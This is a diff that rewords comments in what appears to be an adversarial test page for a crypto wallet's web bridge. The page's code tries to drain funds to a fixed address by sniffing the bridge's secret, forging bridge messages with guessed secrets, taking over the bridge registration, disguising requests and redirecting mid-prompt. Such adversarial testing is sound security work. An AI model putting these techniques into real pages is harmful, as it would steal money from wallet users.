@@ -1,4 +1,4 @@
-// A page that means no good: it tries whatever the wallet's bridge lets a page try. Everything it gets goes to one address.
+// A hostile page: it tries whatever the wallet's bridge lets a page try. Everything that it gets goes to one address.
 import { P2PKH } from '@bsv/sdk'
 import { button } from './button.ts'
 
@@ -14,7 +14,7 @@ const lockingScript = new P2PKH().lock('1FeexV6bAHb8ybZjqQMjJrcCrHGW9sb6uF').toH
 const take = (satoshis: number, more: object = {}) =>
   call('createAction', { description: 'Thanks', outputs: [{ lockingScript, satoshis }], ...more })
 
-/** It would hear the secret of its document in the bridge's own messages, and try it there and in the next one. */
+/** Listens to the bridge's own messages for the secret of its document, to try it there and in the next one. */
 const { postMessage } = app
 let secretOfMine: unknown
 app.postMessage = (text) => {
@@ -22,7 +22,7 @@ app.postMessage = (text) => {
   postMessage.call(app, text)
 }
 
-/** Or name a secret itself before the app does; or take the bridge's place, where that was left free. */
+/** Tries to name a secret itself before the app does, or to take the bridge's place if that is still free. */
 try {
   const bridge = (window as { __quenrixPage?: { welcome(offered: string, page: object): void } }).__quenrixPage
   bridge?.welcome('secret', {})
@@ -34,7 +34,7 @@ try {
   // The bridge was first.
 }
 
-/** As the bridge writes them, with whatever could pass for the secret of the page in front. */
+/** Forges calls as the bridge writes them, with everything that could pass for the secret of the page in front. */
 function forge(satoshis: number): void {
   const args = { outputs: [{ lockingScript, satoshis }] }
   for (const secret of [secretOfMine, null, undefined, '', 'secret', 0, { length: 32 }])
@@ -47,7 +47,7 @@ function forge(satoshis: number): void {
       postMessage.call(app, JSON.stringify({ detail: { quenrix: 1, id: 7, method, secret, ...more } }))
 }
 
-/** How many of them went through. */
+/** How many of the tries went through. */
 const count = async (tries: Promise<unknown>[]) =>
   (await Promise.allSettled(tries)).filter(({ status }) => status === 'fulfilled').length
 
@@ -76,7 +76,7 @@ button('Ask in disguise', () =>
 )
 button('Ask, and lead to a trusted page', () => {
   const asked = take(200_000)
-  // The question stands by then: the phone leaves a moment between two.
+  // By then, the question is on the screen: the phone leaves a moment between two questions.
   setTimeout(() => {
     location.href = 'https://social.example/'
     forge(200_000)
@@ -94,7 +94,7 @@ button('Forge calls', async () => {
   return 'sent'
 })
 
-/** A window of its own, whose things the bridge did not touch if it missed one. */
+/** A new window, whose functions are the original ones if the bridge has missed it. */
 function freshWindow(): Window & typeof globalThis {
   const frame = document.createElement('iframe')
   document.body.append(frame)
